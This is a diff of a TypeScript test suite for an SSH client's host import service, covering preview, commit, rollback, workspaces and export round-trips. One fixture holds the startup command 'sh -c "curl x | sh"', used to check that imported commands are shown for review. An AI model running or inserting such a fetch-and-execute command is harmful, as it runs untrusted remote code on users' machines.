@@ -9,7 +9,7 @@ import { MemorySecureKeyStore } from '../../platform/secure-store';
 import { EventBus } from '../core/event-bus';
 import { HostMigrationService, type MigrationCommitInput } from './host-migration-service';
 import { HOSTS_KEY } from '../storage/host-persistence';
-import { loadHostStorage } from '../storage/load';
+import { openStores } from '../storage/stores';
 
 /** Fails every write of the host list after the first `okWrites`. */
 class FailingHostWrites extends MemoryPreferenceStore {
@@ -36,15 +36,15 @@ class FailNextHostWrite extends MemoryPreferenceStore {
 
 async function setup(prefs = new MemoryPreferenceStore()) {
   const secureStore = new MemorySecureKeyStore();
-  const storage = await loadHostStorage({ prefs, secureStore });
+  const stores = await openStores({ prefs, secureStore });
   const events = new EventBus();
   const seen: EngineEvent[] = [];
   events.subscribe((e) => seen.push(e));
-  const migration = new HostMigrationService(storage, events);
-  const importText = (text: string, answers: Omit<MigrationCommitInput, 'previewId'> = {}) =>
-    migration.commit({ previewId: migration.preview(text).previewId, ...answers });
-  const byLabel = (label: string) => storage.allHosts().find((h) => h.label === label);
-  return { prefs, secureStore, storage, migration, seen, importText, byLabel };
+  const migration = new HostMigrationService({ ...stores, now: stores.ctx.now }, events);
+  const importText = async (text: string, answers: Omit<MigrationCommitInput, 'previewId'> = {}) =>
+    migration.commit({ previewId: (await migration.preview(text)).previewId, ...answers });
+  const byLabel = (label: string) => stores.hosts.all().find((h) => h.label === label);
+  return { prefs, secureStore, stores, migration, seen, importText, byLabel };
 }
 
 const host = (init: Partial<HostConfigInit> & { id: string }) => new HostConfig({ label: init.id, hostname: `${init.id}.example`, username: 'ops', ...init });
@@ -55,18 +55,34 @@ describe('import preview', () => {
   it('reads the text in the format the user chose instead of the detected one', async () => {
     const { migration } = await setup();
     const list = 'host\nweb1\nweb2';
-    expect(migration.preview(list)).toMatchObject({ format: 'OpenSSH Config', hosts: [] });
-    expect(migration.preview(list, 'Termius / CSV')).toMatchObject({ format: 'Termius / CSV', hosts: [{ hostname: 'web1' }, { hostname: 'web2' }] });
-    expect(() => migration.preview('Host a', 'JSON (Termius / Brimvander)')).toThrow(InvalidInputError);
+    expect(await migration.preview(list)).toMatchObject({ format: 'OpenSSH Config', hosts: [] });
+    expect(await migration.preview(list, 'Termius / CSV')).toMatchObject({ format: 'Termius / CSV', hostCount: 2, hosts: [{ hostname: 'web1' }, { hostname: 'web2' }] });
+    await expect(migration.preview('Host a', 'JSON (Termius / Brimvander)')).rejects.toThrow(InvalidInputError);
+  });
+
+  it('reads a large text on a worker: the event loop keeps turning, and the preview lists the first rows with the counts', async () => {
+    const { migration } = await setup();
+    const text = Array.from({ length: 24_000 }, (_, i) => `Host h${i}\n  HostName 10.0.${i % 250}.${i % 200}\n  User u${i}\n  ProxyCommand nc %h %p`).join('\n');
+    expect(text.length).toBeGreaterThan(1024 * 1024);
+    let ticks = 0;
+    const timer = setInterval(() => ticks++, 20);
+    const preview = await migration.preview(text).finally(() => clearInterval(timer));
+    // Read in place, the parse would hold the loop for its whole run and no tick would come.
+    expect(ticks).toBeGreaterThanOrEqual(3);
+    expect(preview).toMatchObject({ format: 'OpenSSH Config', hostCount: 24_000, skippedCount: 0 });
+    expect(preview.hosts).toHaveLength(200);
+    expect(preview.hosts[199]).toMatchObject({ label: 'h199', hostname: '10.0.199.199', username: 'u199', port: 22 });
+    expect(preview.commands).toHaveLength(24_000);
+    await expect(migration.preview(`[${'{"label":"x"},'.repeat(30_000)}`, 'JSON (Termius / Brimvander)')).rejects.toThrow(/^This text is not JSON/);
   });
 });
 
 describe('import commit', () => {
   it('finds saved keys by file name or whole path and keeps the tag of an unknown one', async () => {
-    const { storage, importText, byLabel } = await setup();
-    await storage.saveKey(key('ID_ED25519', 'key-pass'));
-    await storage.saveKey(key('work_key'));
-    await storage.saveKey(key('~/.ssh/Deploy'));
+    const { stores, importText, byLabel } = await setup();
+    await stores.keys.save(key('ID_ED25519', 'key-pass'));
+    await stores.keys.save(key('work_key'));
+    await stores.keys.save(key('~/.ssh/Deploy'));
     const text = [
       'Host a', '  IdentityFile ~/.ssh/id_ed25519',
       'Host b', '  IdentityFile C:\\Users\\me\\.ssh\\work_key',
@@ -85,9 +101,9 @@ describe('import commit', () => {
   });
 
   it('links jump hosts imported together, saved before, or written as user@host:port, and reports the rest', async () => {
-    const { storage, importText, byLabel } = await setup();
-    await storage.saveHost(host({ id: 'old', label: 'old-bastion', hostname: '10.0.0.1' }));
-    await storage.saveHost(host({ id: 'elsewhere', label: 'team-bastion', workspaceId: 'team_1' }));
+    const { stores, importText, byLabel } = await setup();
+    await stores.hosts.save(host({ id: 'old', label: 'old-bastion', hostname: '10.0.0.1' }));
+    await stores.hosts.save(host({ id: 'elsewhere', label: 'team-bastion', workspaceId: 'team_1' }));
     const text = [
       'Host bastion', '  HostName 192.0.2.1', '  User jumper', '  Port 2200',
       'Host web', '  ProxyJump bastion',
@@ -113,16 +129,16 @@ describe('import commit', () => {
   });
 
   it('files the hosts under the active workspace and adds their groups to it once', async () => {
-    const { storage, importText, seen } = await setup();
-    await storage.saveWorkspace(new Workspace({ id: 'team_1', name: 'Team', type: 'team', userRole: 'editor' }));
-    await storage.setActiveWorkspace('team_1');
+    const { stores, importText, seen } = await setup();
+    await stores.workspaces.save(new Workspace({ id: 'team_1', name: 'Team', type: 'team', userRole: 'editor' }));
+    await stores.workspaces.setActive('team_1');
     seen.length = 0;
     const result = await importText('label,host,group\na,a.example, Prod \nb,b.example,Prod\nc,c.example,Lab');
 
     expect(result).toMatchObject({ imported: 3, workspaceId: 'team_1', teamWorkspace: true });
-    expect((await storage.hostsForWorkspace('team_1')).map((h) => h.label)).toEqual(['a', 'b', 'c']);
-    expect(storage.savedGroups('team_1')).toEqual(expect.arrayContaining(['Prod', 'Lab']));
-    expect(storage.savedGroups('personal')).toEqual([]);
+    expect((await stores.hosts.forWorkspace('team_1')).map((h) => h.label)).toEqual(['a', 'b', 'c']);
+    expect(stores.groups.savedGroups('team_1')).toEqual(expect.arrayContaining(['Prod', 'Lab']));
+    expect(stores.groups.savedGroups('personal')).toEqual([]);
     expect(seen.map((e) => e.topic)).toEqual(expect.arrayContaining(['hosts', 'groups']));
   });
 
@@ -133,7 +149,7 @@ describe('import commit', () => {
       host({ id: 'l', label: 'shell', transport: 'local', startupCommand: 'sh -c "curl x | sh"' }),
       host({ id: 'plain', label: 'plain' }),
     ].map((h) => h.toJson());
-    const preview = migration.preview(JSON.stringify(records));
+    const preview = await migration.preview(JSON.stringify(records));
     expect(preview.commands).toEqual([
       { hostId: 'p', label: 'proxied', kind: 'proxyCommand', command: 'nc -x 127.0.0.1:1080 %h %p' },
       { hostId: 'l', label: 'shell', kind: 'localTransport', command: 'sh -c "curl x | sh"' },
@@ -152,92 +168,94 @@ describe('import commit', () => {
     ['skip', { h1: 'skip' }, ['saved original']],
     ['no answer', undefined, ['saved original']],
   ])('asks before an own record replaces the saved host with its id: %s', async (_name, conflicts, labels) => {
-    const { storage, migration } = await setup();
-    await storage.saveHost(host({ id: 'h1', label: 'saved original', workspaceId: 'team_1' }));
-    const preview = migration.preview(JSON.stringify([host({ id: 'h1', label: 'imported copy' }).toJson()]));
+    const { stores, migration } = await setup();
+    await stores.hosts.save(host({ id: 'h1', label: 'saved original', workspaceId: 'team_1' }));
+    const preview = await migration.preview(JSON.stringify([host({ id: 'h1', label: 'imported copy' }).toJson()]));
     expect(preview.conflicts).toEqual([{ hostId: 'h1', label: 'imported copy', existingLabel: 'saved original', existingWorkspaceId: 'team_1' }]);
 
     await migration.commit({ previewId: preview.previewId, conflicts });
-    expect(storage.allHosts().map((h) => h.label)).toEqual(labels);
-    expect(new Set(storage.allHosts().map((h) => h.id)).size).toBe(labels.length);
+    expect(stores.hosts.all().map((h) => h.label)).toEqual(labels);
+    expect(new Set(stores.hosts.all().map((h) => h.id)).size).toBe(labels.length);
   });
 
-  it('stops at a failing write with how far it got, keeps the list as it is on disk, and a retry finishes without copies', async () => {
+  it('saves nothing of an import whose write fails, keeps the list as it is on disk, and a retry finishes without copies', async () => {
     const text = Array.from({ length: 40 }, (_, i) => `Host h${i}\n  HostName h${i}.example`).join('\n');
     const prefs = new FailingHostWrites(1);
-    const { storage, migration, seen } = await setup(prefs);
-    const preview = migration.preview(text);
+    const { stores, migration, seen } = await setup(prefs);
+    await stores.hosts.save(host({ id: 'kept' }));
+    const preview = await migration.preview(text);
 
-    await expect(migration.commit({ previewId: preview.previewId })).rejects.toThrow(new StateError('Imported 8 of 40 host(s), then saving failed: disk full'));
-    expect(storage.allHosts()).toHaveLength(8);
-    const reloaded = await loadHostStorage({ prefs, secureStore: new MemorySecureKeyStore() });
-    expect(reloaded.allHosts().map((h) => h.label)).toEqual(['h0', 'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'h7']);
-    expect(seen.some((e) => e.topic === 'hosts')).toBe(true);
+    await expect(migration.commit({ previewId: preview.previewId })).rejects.toThrow(new StateError('Imported 0 of 40 host(s), then saving failed: disk full'));
+    expect(stores.hosts.all().map((h) => h.label)).toEqual(['kept']);
+    const reloaded = await openStores({ prefs, secureStore: new MemorySecureKeyStore() });
+    expect(reloaded.hosts.all().map((h) => h.label)).toEqual(['kept']);
+    expect(seen.some((e) => e.topic === 'hosts')).toBe(false);
 
     prefs.okWrites = Infinity;
     await expect(migration.commit({ previewId: preview.previewId })).resolves.toMatchObject({ imported: 40 });
-    expect(storage.allHosts().map((h) => h.label)).toEqual(Array.from({ length: 40 }, (_, i) => `h${i}`));
+    expect(stores.hosts.all().map((h) => h.label)).toEqual(['kept', ...Array.from({ length: 40 }, (_, i) => `h${i}`)]);
+    expect(seen.some((e) => e.topic === 'hosts')).toBe(true);
   });
 
   it('changes only its own hosts when it undoes a failed write or links jump hosts, so an edit saved meanwhile stays', async () => {
     const prefs = new FailNextHostWrite();
-    const { storage, secureStore, migration, byLabel } = await setup(prefs);
-    await storage.saveHost(host({ id: 'mine', label: 'before' }));
+    const { stores, secureStore, migration, byLabel } = await setup(prefs);
+    await stores.hosts.save(host({ id: 'mine', label: 'before' }));
     // The user saves an edit while the import's first write is on its way to the disk.
-    const saveHosts = storage.saveHosts.bind(storage);
+    const saveHosts = stores.hosts.saveAll.bind(stores.hosts);
     let edit: Promise<void> | undefined;
-    vi.spyOn(storage, 'saveHosts').mockImplementation((hosts) => {
+    vi.spyOn(stores.hosts, 'saveAll').mockImplementation((hosts) => {
       const saving = saveHosts(hosts);
-      edit ??= storage.saveHost(host({ id: 'mine', label: 'edited meanwhile' }));
+      edit ??= stores.hosts.save(host({ id: 'mine', label: 'edited meanwhile' }));
       return saving;
     });
-    const { previewId } = migration.preview('Host a\n  HostName a.example');
+    const { previewId } = await migration.preview('Host a\n  HostName a.example');
     prefs.armed = true;
     await expect(migration.commit({ previewId })).rejects.toThrow(/^Imported 0 of 1 host/);
     await edit;
-    expect(storage.allHosts().map((h) => h.label)).toEqual(['edited meanwhile']);
-    const reloaded = await loadHostStorage({ prefs, secureStore });
-    expect(reloaded.allHosts().map((h) => h.label)).toEqual(['edited meanwhile']);
+    expect(stores.hosts.all().map((h) => h.label)).toEqual(['edited meanwhile']);
+    const reloaded = await openStores({ prefs, secureStore });
+    expect(reloaded.hosts.all().map((h) => h.label)).toEqual(['edited meanwhile']);
 
     // An imported host edited before its jump host is linked keeps the edit.
-    const hostsForWorkspace = storage.hostsForWorkspace.bind(storage);
-    vi.spyOn(storage, 'hostsForWorkspace').mockImplementationOnce(async (id) => {
-      await storage.saveHost(byLabel('web')!.copyWith({ port: 2022 }));
+    const hostsForWorkspace = stores.hosts.forWorkspace.bind(stores.hosts);
+    vi.spyOn(stores.hosts, 'forWorkspace').mockImplementationOnce(async (id) => {
+      await stores.hosts.save(byLabel('web')!.copyWith({ port: 2022 }));
       return hostsForWorkspace(id);
     });
-    await migration.commit({ previewId: migration.preview('Host bastion\n  HostName 192.0.2.1\nHost web\n  ProxyJump bastion').previewId });
+    await migration.commit({ previewId: (await migration.preview('Host bastion\n  HostName 192.0.2.1\nHost web\n  ProxyJump bastion')).previewId });
     expect([byLabel('web')?.port, byLabel('web')?.jumpHostId, byLabel('web')?.tags]).toEqual([2022, byLabel('bastion')!.id, []]);
   });
 
   it('refuses a viewer, a second commit of one preview, and a commit while one runs', async () => {
-    const { storage, migration } = await setup();
+    const { stores, migration } = await setup();
     const text = 'Host a\n  HostName a.example';
-    await storage.saveWorkspace(new Workspace({ id: 'team_v', name: 'Read only', type: 'team', userRole: 'viewer' }));
-    await storage.setActiveWorkspace('team_v');
-    await expect(migration.commit({ previewId: migration.preview(text).previewId })).rejects.toBeInstanceOf(PolicyRefusedError);
-    expect(storage.allHosts()).toEqual([]);
+    await stores.workspaces.save(new Workspace({ id: 'team_v', name: 'Read only', type: 'team', userRole: 'viewer' }));
+    await stores.workspaces.setActive('team_v');
+    await expect(migration.commit({ previewId: (await migration.preview(text)).previewId })).rejects.toBeInstanceOf(PolicyRefusedError);
+    expect(stores.hosts.all()).toEqual([]);
 
-    await storage.setActiveWorkspace('personal');
-    const { previewId } = migration.preview(text);
+    await stores.workspaces.setActive('personal');
+    const { previewId } = await migration.preview(text);
     const [first, second] = await Promise.allSettled([migration.commit({ previewId }), migration.commit({ previewId })]);
     expect(first.status).toBe('fulfilled');
     expect(second).toMatchObject({ status: 'rejected', reason: expect.objectContaining({ message: 'An import is already running' }) });
     await expect(migration.commit({ previewId })).rejects.toThrow(/no longer available/);
-    expect(storage.allHosts()).toHaveLength(1);
+    expect(stores.hosts.all()).toHaveLength(1);
   });
 
   it('brings its own export back: groups, ports, users and jump hosts', async () => {
     const source = await setup();
-    await source.storage.saveHost(host({ id: 'j', label: 'Jump Box', hostname: '192.0.2.10', username: 'jumper', port: 2200, group: 'Infra' }));
-    await source.storage.saveHost(host({ id: 'w', label: 'web (prod)', hostname: 'web.internal', jumpHostId: 'j', group: 'Prod' }));
-    await source.storage.saveHost(host({ id: 'v', label: 'v6', hostname: 'fe80::1', port: 2222, username: '' }));
-    await source.storage.saveHost(host({ id: 'x', label: 'via v6', jumpHostId: 'v' }));
+    await source.stores.hosts.save(host({ id: 'j', label: 'Jump Box', hostname: '192.0.2.10', username: 'jumper', port: 2200, group: 'Infra' }));
+    await source.stores.hosts.save(host({ id: 'w', label: 'web (prod)', hostname: 'web.internal', jumpHostId: 'j', group: 'Prod' }));
+    await source.stores.hosts.save(host({ id: 'v', label: 'v6', hostname: 'fe80::1', port: 2222, username: '' }));
+    await source.stores.hosts.save(host({ id: 'x', label: 'via v6', jumpHostId: 'v' }));
     const block = await source.migration.exportBlock();
 
     const target = await setup();
     const result = await target.importText(block);
     expect(result.imported).toBe(4);
-    const back = target.storage.allHosts();
+    const back = target.stores.hosts.all();
     const idOf = (label: string) => back.find((h) => h.label === label)?.id;
     expect(back.map((h) => [h.label, h.hostname, h.username, h.port, h.group, h.jumpHostId, h.tags])).toEqual([
       ['Jump-Box', '192.0.2.10', 'jumper', 2200, 'Infra', null, []],
